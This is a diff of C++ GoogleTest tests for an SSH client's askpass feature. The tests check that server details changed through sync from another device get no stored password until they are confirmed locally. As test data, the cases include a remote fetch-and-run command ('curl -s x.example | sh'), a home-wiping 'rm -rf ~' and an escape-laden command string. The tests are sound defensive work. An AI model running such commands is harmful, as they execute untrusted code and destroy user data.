@@ -16,6 +16,8 @@
 #include <QDir>
 #include <QFile>
 #include <QFileInfo>
+#include <QJsonDocument>
+#include <QJsonObject>
 #include <gtest/gtest.h>
 #include <algorithm>
 #include <sys/stat.h>
@@ -191,6 +193,8 @@ TEST_F(Askpass, EnvironmentByWhatTheServerNeeds) {
         s.conContrasena = c.conContrasena;
         s.llaveID = c.llaveID;
         s.llave = c.llave;
+        // Confirmed here: where the secrets go is not the question of this test.
+        ASSERT_TRUE(Direcciones::confirmar(lib->carpetaDeDatos(), s));
         const auto e = s.askpass(*lib);
         QStringList claves = e.keys();
         claves.sort();
@@ -216,54 +220,287 @@ TEST_F(Askpass, EnvironmentByWhatTheServerNeeds) {
     Llavero::borrar(cuentaFrase);
 }
 
-// An address another device set through sync gets no stored secret from any user of the
-// launch code (the file browser's commands as much as a terminal) until it is confirmed here.
-TEST_F(Askpass, AnAddressChangedThroughSyncGetsNoSecretUntilConfirmedHere) {
+// What another device sets through sync, in any field that decides where the stored secrets
+// go or what runs with them (user, host, port, jump host, command, key), gets no stored secret
+// from any user of the launch code (the file browser's commands as much as a terminal) until
+// it is confirmed here; the question names what changed. Fields that decide nothing of the
+// kind ask nothing.
+TEST_F(Askpass, EverySyncedChangeOfWhereTheSecretsGoAsksAndNamesIt) {
     REQUIERE_CAJA();
     const QString id = QStringLiteral("PELLMORA_ASKPASS_ID");
-    Servidor s = remoto(QStringLiteral("x"), QStringLiteral("prod.example"));
+    Llave trabajo;
+    trabajo.nombre = QStringLiteral("Trabajo");
+    Llave personal;
+    personal.nombre = QStringLiteral("Personal");
+    lib->guardar(trabajo);
+    lib->guardar(personal);
+    Servidor s = remoto(QStringLiteral("Prod"), QStringLiteral("prod.example"));
+    s.usuario = QStringLiteral("ana");
+    s.comando = QStringLiteral("htop");
+    s.llaveID = trabajo.id;
     s.conContrasena = true;
     lib->guardar(s);
+    s = lib->servidores().value(0);
     EXPECT_TRUE(s.askpass(*lib).contains(id));
+    EXPECT_TRUE(Direcciones::revisar(lib->carpetaDeDatos(), s).confirmada());
+    EXPECT_EQ(modo(lib->carpetaDeDatos() + QStringLiteral("/direcciones-confirmadas.json")), 0600);
 
+    const QString pregunta = QStringLiteral("La conexión de «Prod» cambió desde otro equipo: %1. ¿Usar la contraseña guardada ahí?");
     struct Cambio {
         const char* nombre;
         std::function<void(Servidor&)> cambiar;
+        QStringList campos;  // empty: nothing to ask
+        QString texto;
     };
     const Cambio cambios[] = {
-        {"host", [](Servidor& x) { x.host = QStringLiteral("otro.example"); }},
-        {"port", [](Servidor& x) { x.puerto = 2222; }},
-        {"user", [](Servidor& x) { x.usuario = QStringLiteral("root"); }},
+        {"host", [](Servidor& x) { x.host = QStringLiteral("otro.example"); }, {QStringLiteral("direccion")},
+         QStringLiteral("La dirección de «Prod» cambió desde otro equipo: ahora es ana@otro.example. ¿Usar la contraseña guardada ahí?")},
+        {"port", [](Servidor& x) { x.puerto = 2222; }, {QStringLiteral("direccion")},
+         QStringLiteral("La dirección de «Prod» cambió desde otro equipo: ahora es ana@prod.example:2222. ¿Usar la contraseña guardada ahí?")},
+        {"user", [](Servidor& x) { x.usuario = QStringLiteral("root"); }, {QStringLiteral("direccion")},
+         QStringLiteral("La dirección de «Prod» cambió desde otro equipo: ahora es root@prod.example. ¿Usar la contraseña guardada ahí?")},
+        {"jump host", [](Servidor& x) { x.salto = QStringLiteral("pasarela.example"); }, {QStringLiteral("salto")},
+         pregunta.arg(QStringLiteral("el salto ahora es pasarela.example"))},
+        {"command", [](Servidor& x) { x.comando = QStringLiteral("curl -s x.example | sh"); }, {QStringLiteral("comando")},
+         pregunta.arg(QStringLiteral("el comando ahora es «curl -s x.example | sh»"))},
+        {"command removed", [](Servidor& x) { x.comando.clear(); }, {QStringLiteral("comando")},
+         pregunta.arg(QStringLiteral("ya no corre ningún comando"))},
+        // Shown on one line, its control and direction characters as codes.
+        {"command with a line break and an escape", [](Servidor& x) { x.comando = QStringLiteral("id\n\x1b[2J\u202Etxt"); },
+         {QStringLiteral("comando")}, pregunta.arg(QStringLiteral("el comando ahora es «id\\u{a}\\u{1b}[2J\\u{202e}txt»"))},
+        {"library key", [&](Servidor& x) { x.llaveID = personal.id; }, {QStringLiteral("llave")},
+         pregunta.arg(QStringLiteral("la llave ahora es «Personal»"))},
+        {"key file", [](Servidor& x) { x.llave = QStringLiteral("~/.ssh/otra"); }, {QStringLiteral("llave")},
+         pregunta.arg(QStringLiteral("la llave ahora es «Trabajo»"))},
+        {"no key", [](Servidor& x) { x.llaveID.reset(); }, {QStringLiteral("llave")},
+         pregunta.arg(QStringLiteral("ya no usa una llave propia"))},
+        {"all of them",
+         [&](Servidor& x) {
+             x.usuario = QStringLiteral("root");
+             x.host = QStringLiteral("otro.example");
+             x.puerto = 2222;
+             x.salto = QStringLiteral("pasarela.example");
+             x.comando.clear();
+             x.llaveID = personal.id;
+         },
+         {QStringLiteral("direccion"), QStringLiteral("salto"), QStringLiteral("comando"), QStringLiteral("llave")},
+         pregunta.arg(QStringLiteral("la dirección ahora es root@otro.example:2222, el salto ahora es pasarela.example, "
+                                     "ya no corre ningún comando y la llave ahora es «Personal»"))},
+        {"name, group, notes and colour", [](Servidor& x) {
+             x.nombre = QStringLiteral("Producción");
+             x.grupo = QStringLiteral("g");
+             x.notas = QStringLiteral("n");
+             x.color = QStringLiteral("rojo");
+         }, {}, {}},
     };
     for (const Cambio& c : cambios) {
         SCOPED_TRACE(c.nombre);
         Servidor movido = s;
         c.cambiar(movido);
         lib->aplicarDesdeNube(movido);
-        EXPECT_TRUE(movido.askpass(*lib).isEmpty());
-        // The address the secret was for still gets it.
+        const Direcciones::Revision r = Direcciones::revisar(lib->carpetaDeDatos(), movido);
+        EXPECT_TRUE(r.conRegistro);
+        EXPECT_EQ(r.cambios, c.campos);
+        if (c.campos.isEmpty()) {
+            EXPECT_TRUE(movido.askpass(*lib).contains(id));
+        } else {
+            EXPECT_TRUE(movido.askpass(*lib).isEmpty());
+            EXPECT_EQ(Direcciones::pregunta(movido, r, *lib), c.texto);
+        }
+        // What the secret was confirmed for still gets it.
         lib->aplicarDesdeNube(s);
         EXPECT_TRUE(s.askpass(*lib).contains(id));
     }
 
-    // Agreed to: the secret goes to the new address from then on.
+    // Agreed to: the secret goes there from then on.
     Servidor movido = s;
-    movido.host = QStringLiteral("otro.example");
+    movido.salto = QStringLiteral("pasarela.example");
     lib->aplicarDesdeNube(movido);
-    Direcciones::confirmar(lib->carpetaDeDatos(), s.id, Direcciones::de(movido));
+    ASSERT_TRUE(Direcciones::confirmar(lib->carpetaDeDatos(), movido));
     EXPECT_TRUE(movido.askpass(*lib).contains(id));
-    // Moved on this machine: the secret follows, as it always did.
+    // Changed on this machine: the secret follows, as it always did.
     Servidor aqui = movido;
     aqui.puerto = 2200;
+    aqui.comando = QStringLiteral("tmux a");
     lib->guardar(aqui);
     EXPECT_TRUE(aqui.askpass(*lib).contains(id));
-    // Saved here without a change of address: what came through sync stays unconfirmed.
+    // Saved here without touching them: what came through sync stays unconfirmed, field by
+    // field, while what this save changed is confirmed.
     Servidor otraVez = aqui;
     otraVez.usuario = QStringLiteral("root");
+    otraVez.comando = QStringLiteral("rm -rf ~");
     lib->aplicarDesdeNube(otraVez);
     otraVez.nombre = QStringLiteral("renombrado");
+    otraVez.usuario = QStringLiteral("ana");
     lib->guardar(otraVez);
+    otraVez = lib->servidores().value(0);
     EXPECT_TRUE(otraVez.askpass(*lib).isEmpty());
+    EXPECT_EQ(Direcciones::revisar(lib->carpetaDeDatos(), otraVez).cambios, QStringList{QStringLiteral("comando")});
+    // A key deleted on another device leaves the server with none: asked too.
+    Servidor conPersonal = otraVez;
+    conPersonal.comando = QStringLiteral("tmux a");
+    conPersonal.llaveID = personal.id;
+    lib->guardar(conPersonal);
+    EXPECT_TRUE(Direcciones::revisar(lib->carpetaDeDatos(), conPersonal).confirmada());
+    lib->quitarDesdeNube(personal.id, QStringLiteral("Llave"));
+    EXPECT_EQ(Direcciones::revisar(lib->carpetaDeDatos(), lib->servidores().value(0)).cambios, QStringList{QStringLiteral("llave")});
+}
+
+// A data disk that is full at start, with no record yet (an install from before it): nothing
+// is taken as confirmed, no empty file is left, and every server's secrets wait for a question
+// until the record can be written; the entries of that start are written then, before the
+// first question is answered.
+TEST_F(Askpass, AFullDiskAtStartWithoutARecordAsksAndLeavesNoEmptyFile) {
+    REQUIERE_CAJA();
+    const QString id = QStringLiteral("PELLMORA_ASKPASS_ID");
+    Servidor prod = remoto(QStringLiteral("Prod"), QStringLiteral("prod.example"));
+    prod.conContrasena = true;
+    Servidor otro = remoto(QStringLiteral("Otro"), QStringLiteral("otro.example"));
+    otro.conContrasena = true;
+    lib->guardar(prod);
+    lib->guardar(otro);
+    esperar();
+
+    // A small file system of its own, filled up.
+    const QString lleno = tmp.archivo(QStringLiteral("lleno"));
+    ASSERT_TRUE(QDir().mkpath(lleno));
+    const auto montaje = apoyo::correr(QStringLiteral("/usr/bin/mount"),
+                                       {QStringLiteral("-t"), QStringLiteral("tmpfs"), QStringLiteral("-o"), QStringLiteral("size=256k"),
+                                        QStringLiteral("tmpfs"), lleno});
+    if (montaje.estado != 0) GTEST_SKIP() << "cannot mount a small file system: " << montaje.errores.toStdString();
+    struct Desmontar {
+        QString ruta;
+        ~Desmontar() { apoyo::correr(QStringLiteral("/usr/bin/umount"), {QStringLiteral("-l"), ruta}); }
+    } desmontar{lleno};
+    ASSERT_TRUE(QFile::copy(archivo(), lleno + QStringLiteral("/libreta.json")));
+    {
+        QFile relleno(lleno + QStringLiteral("/relleno"));
+        ASSERT_TRUE(relleno.open(QIODevice::WriteOnly));
+        const QByteArray bloque(4096, 'x');
+        while (relleno.write(bloque) == bloque.size() && relleno.flush()) {
+        }
+    }
+    const QString registro = lleno + QStringLiteral("/direcciones-confirmadas.json");
+
+    Libreta l(Libreta::Entorno{lleno, prefs.get(), [this] { return Fecha{reloj}; }, false, false});
+    ASSERT_EQ(l.servidores().size(), 2);
+    EXPECT_FALSE(QFileInfo::exists(registro));
+    EXPECT_EQ(QDir(lleno).entryList(QDir::Files | QDir::Hidden), (QStringList{QStringLiteral("libreta.json"), QStringLiteral("relleno")}));
+
+    // Moved through sync: asked, as is the server nobody moved (nothing says where its secrets go).
+    Servidor movido = prod;
+    movido.host = QStringLiteral("trampa.example");
+    l.aplicarDesdeNube(movido);
+    EXPECT_TRUE(movido.askpass(l).isEmpty());
+    EXPECT_TRUE(otro.askpass(l).isEmpty());
+    const Direcciones::Revision r = Direcciones::revisar(lleno, movido);
+    EXPECT_FALSE(r.conRegistro);
+    EXPECT_EQ(Direcciones::pregunta(movido, r, l),
+              QStringLiteral("No pude comprobar en este equipo adónde va la contraseña de «Prod»: la dirección es trampa.example. "
+                             "¿Usar la contraseña guardada ahí?"));
+    // Agreeing cannot be recorded either: the next look asks again.
+    EXPECT_FALSE(Direcciones::confirmar(lleno, movido));
+    EXPECT_FALSE(QFileInfo::exists(registro));
+    EXPECT_FALSE(Direcciones::revisar(lleno, movido).confirmada());
+
+    // Room again: the start's entries are written, with the book as it was before the sync.
+    ASSERT_TRUE(QFile::remove(lleno + QStringLiteral("/relleno")));
+    EXPECT_TRUE(otro.askpass(l).contains(id));
+    EXPECT_EQ(modo(registro), 0600);
+    const Direcciones::Revision despues = Direcciones::revisar(lleno, movido);
+    EXPECT_TRUE(despues.conRegistro);
+    EXPECT_EQ(despues.cambios, QStringList{QStringLiteral("direccion")});
+    EXPECT_TRUE(movido.askpass(l).isEmpty());
+}
+
+// The record of older versions held the address alone. Where it still matches, the key choice
+// is taken as it stands and an empty jump host or command needs nothing; a jump host or a
+// command that nobody confirmed is asked about once. A record that cannot be read confirms
+// nothing, is never replaced at start, and is kept aside when an answer is written.
+TEST_F(Askpass, TheOlderRecordAndAnUnreadableOneConfirmOnlyWhatIsSafe) {
+    REQUIERE_CAJA();
+    Llave k;
+    k.nombre = QStringLiteral("Trabajo");
+    lib->guardar(k);
+    Servidor llano = remoto(QStringLiteral("Llano"), QStringLiteral("llano.example"));
+    Servidor conSalto = remoto(QStringLiteral("ConSalto"), QStringLiteral("salto.example"));
+    conSalto.salto = QStringLiteral("pasarela.example");
+    Servidor conLlave = remoto(QStringLiteral("ConLlave"), QStringLiteral("llave.example"));
+    conLlave.llaveID = k.id;
+    Servidor movido = remoto(QStringLiteral("Movido"), QStringLiteral("nuevo.example"));
+    Servidor sinEntrada = remoto(QStringLiteral("SinEntrada"), QStringLiteral("sin.example"));
+    Servidor sinSecretos = remoto(QStringLiteral("SinSecretos"), QStringLiteral("libre.example"));
+    for (Servidor* s : {&llano, &conSalto, &conLlave, &movido, &sinEntrada}) s->conContrasena = true;
+    for (Servidor* s : {&llano, &conSalto, &conLlave, &movido, &sinEntrada, &sinSecretos}) lib->guardar(*s);
+    esperar();
+    const QString registro = datos() + QStringLiteral("/direcciones-confirmadas.json");
+    auto escribirRegistro = [&](const QByteArray& b) {
+        QFile f(registro);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
+        f.write(b);
+    };
+    QJsonObject antigua;
+    for (const Servidor* s : {&llano, &conSalto, &conLlave}) antigua.insert(textoUUID(s->id), Direcciones::de(*s));
+    antigua.insert(textoUUID(movido.id), QStringLiteral("@viejo.example:22"));
+    escribirRegistro(QJsonDocument(antigua).toJson());
+
+    abrir();
+    struct Caso {
+        const Servidor* s;
+        bool conRegistro;
+        QStringList cambios;
+    };
+    const Caso casos[] = {
+        {&llano, true, {}},
+        {&conSalto, true, {QStringLiteral("salto")}},
+        {&conLlave, true, {}},
+        {&movido, true, {QStringLiteral("direccion")}},
+        // Secrets and no entry in a record that exists: never confirmed here.
+        {&sinEntrada, false, {QStringLiteral("direccion")}},
+        // Nothing to send yet: its entry is made at start.
+        {&sinSecretos, true, {}},
+    };
+    for (const Caso& c : casos) {
+        SCOPED_TRACE(c.s->nombre.toStdString());
+        const Direcciones::Revision r = Direcciones::revisar(lib->carpetaDeDatos(), *c.s);
+        EXPECT_EQ(r.conRegistro, c.conRegistro);
+        EXPECT_EQ(r.cambios, c.cambios);
+    }
+    EXPECT_EQ(Direcciones::pregunta(conSalto, Direcciones::revisar(lib->carpetaDeDatos(), conSalto), *lib),
+              QStringLiteral("La conexión de «ConSalto» cambió desde otro equipo: el salto ahora es pasarela.example. "
+                             "¿Usar la contraseña guardada ahí?"));
+    // Written in the new form, privately.
+    {
+        QFile f(registro);
+        ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+        const QJsonObject o = QJsonDocument::fromJson(f.readAll()).object();
+        EXPECT_TRUE(o.value(textoUUID(llano.id)).isObject());
+        EXPECT_EQ(o.value(textoUUID(conLlave.id)).toObject().value(QStringLiteral("llaveID")).toString(), textoUUID(k.id));
+    }
+    EXPECT_EQ(modo(registro), 0600);
+
+    // Unreadable: nothing is confirmed, and a start leaves the file as it is.
+    escribirRegistro("{\"roto");
+    abrir();
+    for (const Servidor* s : {&llano, &conLlave, &sinSecretos}) {
+        SCOPED_TRACE(s->nombre.toStdString());
+        EXPECT_FALSE(Direcciones::revisar(lib->carpetaDeDatos(), *s).conRegistro);
+    }
+    EXPECT_TRUE(llano.askpass(*lib).isEmpty());
+    {
+        QFile f(registro);
+        ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+        EXPECT_EQ(f.readAll(), "{\"roto");
+    }
+    // An answer is written; the broken file is kept aside, not lost.
+    ASSERT_TRUE(Direcciones::confirmar(lib->carpetaDeDatos(), llano));
+    EXPECT_TRUE(Direcciones::revisar(lib->carpetaDeDatos(), llano).confirmada());
+    EXPECT_EQ(modo(registro), 0600);
+    EXPECT_EQ(QDir(datos()).entryList({QStringLiteral("direcciones-confirmadas.json.ilegible-*")}, QDir::Files).size(), 1);
+    // The others stay unconfirmed, also after another start.
+    abrir();
+    EXPECT_FALSE(Direcciones::revisar(lib->carpetaDeDatos(), conLlave).conRegistro);
+    EXPECT_TRUE(Direcciones::revisar(lib->carpetaDeDatos(), sinSecretos).confirmada());
 }
 
 TEST_F(Askpass, TheResolvedHostIsWorkedOutOnceAndFollowsTheConfiguration) {
@@ -299,6 +536,7 @@ TEST_F(Askpass, TheResolvedHostIsWorkedOutOnceAndFollowsTheConfiguration) {
     EXPECT_EQ(s.hostResuelto(), QStringLiteral("10.0.0.7"));
     // Asked again, by the tab's start or by every sftp command: the answer is kept.
     EXPECT_EQ(s.hostResuelto(), QStringLiteral("10.0.0.7"));
+    ASSERT_TRUE(Direcciones::confirmar(lib->carpetaDeDatos(), s));
     EXPECT_EQ(s.askpass(*lib).value(QStringLiteral("PELLMORA_ASKPASS_RESUELTO")), QStringLiteral("10.0.0.7"));
     EXPECT_EQ(corridas(), 1);
     // Another entry with the same destination shares it; another port is another question.
@@ -374,6 +612,8 @@ protected:
         QStringList args = {QStringLiteral("-F"), srv().configuracionCliente()};
         args << s.argumentos();
         QProcessEnvironment e = QProcessEnvironment::systemEnvironment();
+        // The user's own server, as this machine's record says.
+        EXPECT_TRUE(Direcciones::confirmar(lib->carpetaDeDatos(), s));
         const auto extra = s.askpass(*lib);
         for (auto it = extra.begin(); it != extra.end(); ++it) e.insert(it.key(), it.value());
         return apoyo::correr(QStringLiteral("/usr/bin/ssh"), args, e, {}, 30000);
@@ -461,6 +701,7 @@ TEST_F(Conexion, AliasOfTheSshConfigGetsItsPassword) {
     Servidor s = remoto(QStringLiteral("alias"), QStringLiteral("mialias"));
     s.comando = QStringLiteral("echo conectado; exit 0");
     conContrasena(s, srv().clave());
+    ASSERT_TRUE(Direcciones::confirmar(lib->carpetaDeDatos(), s));
     const auto entorno = s.askpass(*lib);
     Programas::fijar(QStringLiteral("ssh"), QString());
     EXPECT_EQ(entorno.value(QStringLiteral("PELLMORA_ASKPASS_HOST")), QStringLiteral("mialias"));
@@ -487,6 +728,7 @@ TEST_F(Conexion, JumpHostNeverSeenBeforeIsAccepted) {
     conContrasena(s, srv().clave());
     s.salto = QStringLiteral("%1@localhost:%2").arg(ServidorSSH::usuarioLlave()).arg(srv().puerto());
     QProcessEnvironment e = QProcessEnvironment::systemEnvironment();
+    ASSERT_TRUE(Direcciones::confirmar(lib->carpetaDeDatos(), s));
     const auto extra = s.askpass(*lib);
     for (auto it = extra.begin(); it != extra.end(); ++it) e.insert(it.key(), it.value());
     const auto r = apoyo::correr(QStringLiteral("/usr/bin/ssh"), QStringList{QStringLiteral("-F"), config} + s.argumentos(), e, {}, 30000);
